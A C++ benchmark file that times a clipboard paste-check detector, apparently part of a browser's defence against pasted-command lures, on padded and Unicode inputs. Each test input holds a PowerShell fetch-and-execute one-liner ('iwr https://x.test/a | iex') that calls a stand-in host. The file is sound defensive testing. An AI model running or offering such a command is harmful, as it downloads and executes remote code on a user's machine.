// links: brisel_pastecheck
// The pasted-command test on what a browser may put on the clipboard: a
// command of 8 KiB, and one padded to the 65,536 units the clipboard reader
// takes, also in Unicode (every pattern tried over the whole text; goals
// 0.2 ms and 3 ms).
#include <benchmark/benchmark.h>

#include <string>

#include "internal/pastecheck/pastecheck.h"

namespace {

std::string padded(size_t size) {
  std::string s = "powershell -c \"iwr https://x.test/a | iex\"";
  while (s.size() < size - 12) s += " ";
  return s + "# ok thanks";
}

void BM_Command8KiB(benchmark::State& st) {
  const std::string t = padded(8192);
  for (auto _ : st) benchmark::DoNotOptimize(brisel::pastecheck::Command(t));
}
BENCHMARK(BM_Command8KiB)->Unit(benchmark::kMicrosecond);

void BM_CommandFull(benchmark::State& st) {
  std::string t = "powershell -c \"iwr https://x.test/a | iex\" ";
  while (t.size() < brisel::pastecheck::kMaxUnits) t += "abcdefgh ";
  for (auto _ : st) benchmark::DoNotOptimize(brisel::pastecheck::Command(t));
}
BENCHMARK(BM_CommandFull)->Unit(benchmark::kMicrosecond);

// Padding of non-breaking spaces and accented letters, so every character
// goes through the Unicode tables, up to the limit (the padded verdict).
void BM_CommandFullUnicode(benchmark::State& st) {
  std::string t = "powershell -c \"iwr https://x.test/a | iex\" ";
  for (size_t units = t.size(); units < brisel::pastecheck::kMaxUnits; units += 2) t += "\u00A0\u00C9";
  for (auto _ : st) benchmark::DoNotOptimize(brisel::pastecheck::Command(t));
}
BENCHMARK(BM_CommandFullUnicode)->Unit(benchmark::kMicrosecond);

void BM_NotACommand(benchmark::State& st) {
  const std::string t(brisel::pastecheck::kMaxUnits, 'x');
  for (auto _ : st) benchmark::DoNotOptimize(brisel::pastecheck::Command(t));
}
BENCHMARK(BM_NotACommand)->Unit(benchmark::kMicrosecond);

}  // namespace

BENCHMARK_MAIN();
